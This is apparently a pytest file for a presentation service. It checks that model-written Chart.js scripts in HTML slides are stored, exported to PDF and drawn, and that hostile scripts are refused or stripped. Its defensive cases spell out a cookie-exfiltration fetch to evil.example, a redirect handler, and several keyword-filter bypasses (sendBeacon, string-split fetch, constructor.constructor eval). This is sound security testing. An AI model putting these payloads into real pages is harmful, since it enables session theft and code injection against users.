"""Chart scripts of Smart slides as models write them: every form keeps its chart, saved
through the records API and exported, drawn in the PDF; a Smart deck of such slides completes;
a save whose script cannot be kept whole answers 422 naming what and stores nothing; a slide
whose script is refused tells the model why on its next attempt."""
import os
import subprocess

import pytest
from PIL import Image

from test_smart_generation import SMART, answer, insert_smart_deck, prompt_of, smart_calls, smart_env, stored_deck, \
    stored_slides, stream

BASE = "/api/v1/ppt/presentation"
CANVAS = "relative h-[720px] w-[1280px] overflow-hidden"
BAR = (225, 29, 72)  # #e11d48, the bars of every chart here
DATA = "{labels: ['A', 'B', 'C'], datasets: [{label: 'Share', data: [60, 80, 100], backgroundColor: '#e11d48'}]}"
OPTIONS = "{responsive: false, animation: false, plugins: {legend: {display: false}}, scales: {y: {beginAtZero: true}}}"
CONFIG = f"{{type: 'bar', data: {DATA}, options: {OPTIONS}}}"

# (name, script for canvas chart-<n>): the forms models write.
FORMS = [
    ("the prompt's own form", "(function () { const canvas = document.querySelector('#{id}'); new Chart(canvas, " + CONFIG + "); })();"),
    ("'use strict' in a function wrapper", "(function () { 'use strict'; const c = document.getElementById('{id}'); new Chart(c, " + CONFIG + "); })();"),
    ("'use strict' in an arrow wrapper", "(() => { \"use strict\"; new Chart(document.getElementById('{id}').getContext('2d'), " + CONFIG + "); })();"),
    ("the plugin registered", "Chart.register(ChartDataLabels);\nnew Chart(document.getElementById('{id}'), " + CONFIG + ");"),
    ("the chart bound to a name", "const chart = new Chart(document.getElementById('{id}'), " + CONFIG + ");"),
    ("data bound to a name", "const data = " + DATA + ";\nnew Chart(document.getElementById('{id}'), {type: 'bar', data: data, options: " + OPTIONS + "});"),
    ("everything bound to names", "const labels = ['A', 'B', 'C'];\nconst options = " + OPTIONS + ";\nconst config = {type: 'bar', data: {labels, datasets: [{data: [60, 80, 100], backgroundColor: '#e11d48'}]}, options};\nnew Chart(document.getElementById('{id}'), config);"),
    ("template literal labels", "new Chart(document.getElementById('{id}'), {type: 'bar', data: {labels: [`A`, `B`, `C`], datasets: [{data: [60, 80, 100], backgroundColor: `#e11d48`}]}, options: " + OPTIONS + "});"),
    ("a ticks callback", "new Chart(document.getElementById('{id}'), {type: 'bar', data: " + DATA + ", options: {responsive: false, animation: false, plugins: {legend: {display: false}}, scales: {y: {beginAtZero: true, ticks: {callback: function (v) { return v + '%'; }}}}}});"),
    ("a datalabels formatter", "new Chart(document.getElementById('{id}'), {type: 'bar', data: " + DATA + ", options: {responsive: false, animation: false, plugins: {legend: {display: false}, datalabels: {anchor: 'end', align: 'end', formatter: (v) => v + '%'}}}});"),
    ("a tooltip callback with a fixed number", "new Chart(document.getElementById('{id}'), {type: 'bar', data: " + DATA + ", options: {responsive: false, animation: false, plugins: {legend: {display: false}, tooltip: {callbacks: {label: (ctx) => `${ctx.dataset.label}: ${ctx.parsed.y.toFixed(1)}`}}}}});"),
    ("DOMContentLoaded", "document.addEventListener('DOMContentLoaded', function () { new Chart(document.getElementById('{id}'), " + CONFIG + "); });"),
    ("no semicolons, comments, window.Chart", "// share by group\nconst el = document.getElementById('{id}')\n/* bars */\nnew window.Chart(el, " + CONFIG + ")"),
    ("chart defaults", "Chart.defaults.font.family = 'Inter';\nChart.defaults.color = '#334155';\nnew Chart(document.getElementById('{id}'), " + CONFIG + ");"),
    ("a test that the canvas was found", "(function () { const el = document.getElementById('{id}'); if (!el) return; new Chart(el, " + CONFIG + "); })();"),
    ("try around the chart", "try { new Chart(document.getElementById('{id}'), " + CONFIG + "); } catch (e) { console.error(e); }"),
    # Data is data, whatever its words: a list of feared words in the page would drop this chart.
    ("texts holding the words of calls", "new Chart(document.getElementById('{id}'), {type: 'bar', data: {labels: "
     "['Eval (pilot)', 'fetch(ed) units', 'new Function(al) teams'], datasets: [{label: 'document.cookie policy; "
     "window.open( rate; import(ed)', data: [60, 80, 100], backgroundColor: '#e11d48'}]}, options: " + OPTIONS + "});"),
]


def chart_slide(n, script, kind="content"):
    chart_id = f"chart-{n:06x}"
    return (f'<section data-slide-type="{kind}" class="{CANVAS} bg-white"><div class="flex h-full flex-col gap-6 p-12">'
            f'<h2 class="text-4xl font-bold text-slate-900">Chart {n}</h2>'
            f'<canvas id="{chart_id}" width="900" height="420"></canvas>'
            f'<script>{script.replace("{id}", chart_id)}</script></div></section>')


def bar_pixels(pdf, page):
    root = f"{pdf}-page{page}"
    subprocess.run(["pdftoppm", "-f", str(page), "-l", str(page), "-scale-to-x", "1280", "-scale-to-y", "720",
                    "-png", "-singlefile", pdf, root], check=True)
    image = Image.open(root + ".png").convert("RGB")
    return sum(1 for p in image.getdata() if all(abs(a - b) <= 40 for a, b in zip(p, BAR)))


@pytest.fixture(scope="module")
def export_server(make_module_server, module_fake):
    # The export runner reads the deck back through this server's own address.
    return make_module_server(env=smart_env(module_fake))


@pytest.fixture
def fake(shared_fake):
    return shared_fake


def test_every_form_is_stored_whole_and_drawn_in_the_pdf(export_server):
    s = export_server
    deck = s.post(BASE + "/create/blank").json()
    slides = [{"index": i, "layout_group": "smart-html", "layout": "smart-html", "content": {},
               "html_content": chart_slide(i + 1, script)} for i, (_, script) in enumerate(FORMS)]
    r = s.request("PATCH", BASE + "/update", json={"id": deck["id"], "slides": slides})
    assert r.status_code == 200, r.text
    stored = sorted(r.json()["slides"], key=lambda slide: slide["index"])
    for (name, _), slide in zip(FORMS, stored):
        assert "<script>" in slide["html_content"] and "new Chart(document.getElementById(" in slide["html_content"], name
    r = s.post(f"{BASE}/{deck['id']}/export", json={"export_as": "pdf"}, timeout=300)
    assert r.status_code == 200, r.text
    pdf = r.json()["path"]
    for page, (name, _) in enumerate(FORMS, start=1):
        assert bar_pixels(pdf, page) > 3000, f"page {page}: {name} draws no bars"


def test_a_save_that_cannot_keep_its_script_answers_422_and_stores_nothing(export_server):
    s = export_server
    deck = s.post(BASE + "/create/blank").json()
    slide = deck["slides"][0]
    kept = chart_slide(1, FORMS[0][1])
    assert s.request("PATCH", BASE + "/slide_update", json={"slide": {**slide, "html_content": kept}}).status_code == 200
    cases = [
        ("new Chart(document.getElementById('{id}'), " + CONFIG + "); fetch('//evil.example/' + document.cookie);",
         "fetch('//evil.example/' + document.cookie)"),
        ("new Chart(document.getElementById('{id}'), {type: 'bar', data: " + DATA + ", options: {onClick: () => "
         "location.assign('//evil.example')}});", "options.onClick"),
        ("new Chart(top, " + CONFIG + ")", "is not a canvas of the slide"),
        ("new Chart(document.getElementById('{id}'), {type: 'bar'", "not valid JavaScript"),
    ]
    for script, named in cases:
        r = s.request("PATCH", BASE + "/slide_update", json={"slide": {**slide, "html_content": chart_slide(1, script)}})
        assert r.status_code == 422, r.text
        assert named in r.json()["detail"] and "Nothing was stored" in r.json()["detail"], r.text
        r = s.request("PATCH", BASE + "/update", json={"id": deck["id"], "slides": [
            {**slide, "html_content": chart_slide(1, script)}]})
        assert r.status_code == 422 and named in r.json()["detail"], r.text
    after = s.get(f"{BASE}/{deck['id']}").json()["slides"]
    assert [x["html_content"] for x in after] == [s.request("PATCH", BASE + "/slide_update", json={
        "slide": {**slide, "html_content": kept}}).json()["html_content"]]


def test_a_seven_slide_smart_deck_of_chart_forms_completes(export_server, fake):
    s = export_server
    title = ('<section data-slide-type="title" class="' + CANVAS + ' bg-white"><div class="flex h-full flex-col '
             'justify-center p-16"><h1 class="text-6xl font-bold text-slate-900">Shares at a glance</h1></div></section>')
    chosen = [1, 3, 4, 5, 7, 9]  # the forms that made slides fail before
    text = "<!-- PRESENTATION_TITLE: Shares -->\n" + f"<!-- SLIDE_START -->\n{title}\n<!-- SLIDE_END -->\n" + "".join(
        f"<!-- SLIDE_START -->\n{chart_slide(n + 1, FORMS[n][1])}\n<!-- SLIDE_END -->\n" for n in chosen)
    fake.script(answer(text, seed=21))
    r = s.post(SMART, json={"content": "Shares", "n_slides": 7, "export_as": "pdf"}, timeout=300)
    assert r.status_code == 200, r.text
    deck_id = r.json()["presentation_id"]
    assert len(stored_slides(s, deck_id)) == 7 and stored_deck(s, deck_id)["n_slides"] == 7
    pdf = r.json()["path"]
    for page in range(2, 8):
        assert bar_pixels(pdf, page) > 3000, f"page {page} draws no bars"


def test_code_beside_the_chart_never_reaches_the_page_and_the_chart_stays(export_server, fake):
    # The bypasses of a list of forbidden words, as a Smart deck's model writes them: the server
    # keeps each chart and leaves the rest out, and the runner draws the page as stored.
    bypasses = ["self['fet'+'ch']('//evil.example')", "(0,fetch)('//evil.example')",
                "navigator['sendBeacon']('//evil.example', 1)", "location.href='//evil.example'",
                "setTimeout('document.body.remove()')", "[].constructor.constructor('document.body.remove()')()"]
    s = export_server
    title = ('<section data-slide-type="title" class="' + CANVAS + ' bg-white"><div class="flex h-full flex-col '
             'justify-center p-16"><h1 class="text-6xl font-bold text-slate-900">Guarded shares</h1></div></section>')
    slides = [chart_slide(n + 1, "new Chart(document.getElementById('{id}'), " + CONFIG + "); " + code)
              for n, code in enumerate(bypasses)]
    text = "<!-- PRESENTATION_TITLE: Guarded -->\n" + f"<!-- SLIDE_START -->\n{title}\n<!-- SLIDE_END -->\n" + "".join(
        f"<!-- SLIDE_START -->\n{html}\n<!-- SLIDE_END -->\n" for html in slides)
    fake.script(answer(text, seed=33))
    r = s.post(SMART, json={"content": "Guarded", "n_slides": 7, "export_as": "pdf"}, timeout=300)
    assert r.status_code == 200, r.text
    stored = stored_slides(s, r.json()["presentation_id"])
    assert len(stored) == 7
    scripts = " ".join(slide["html"] for slide in stored)
    for word in ("fet'", "(0,fetch)", "sendBeacon", "location", "setTimeout", "constructor", "evil.example"):
        assert word not in scripts, word
    pdf = r.json()["path"]
    for page in range(2, 8):
        assert bar_pixels(pdf, page) > 3000, f"page {page}: {bypasses[page - 2]} cost the chart"


def test_a_refused_script_tells_the_model_what_and_why(export_server, fake):
    s = export_server
    deck_id = insert_smart_deck(s, 1)
    bad = chart_slide(1, "new Chart(window.top, " + CONFIG + ");", kind="title")
    good = chart_slide(1, FORMS[0][1], kind="title")
    fake.script(answer(f"<!-- PRESENTATION_TITLE: Shares -->\n<!-- SLIDE_START -->{bad}<!-- SLIDE_END -->", seed=5),
                answer(f"<!-- PRESENTATION_TITLE: Shares -->\n<!-- SLIDE_START -->{good}<!-- SLIDE_END -->", seed=6,
                       match={"stream": True, "contains": "window.top"}))
    events = stream(s, deck_id)
    assert events[-1]["type"] == "complete", events[-1]
    retry = prompt_of(smart_calls(fake)[-1])
    assert "chart script for chart-000001 was not kept" in retry and "is not a canvas of the slide" in retry, retry
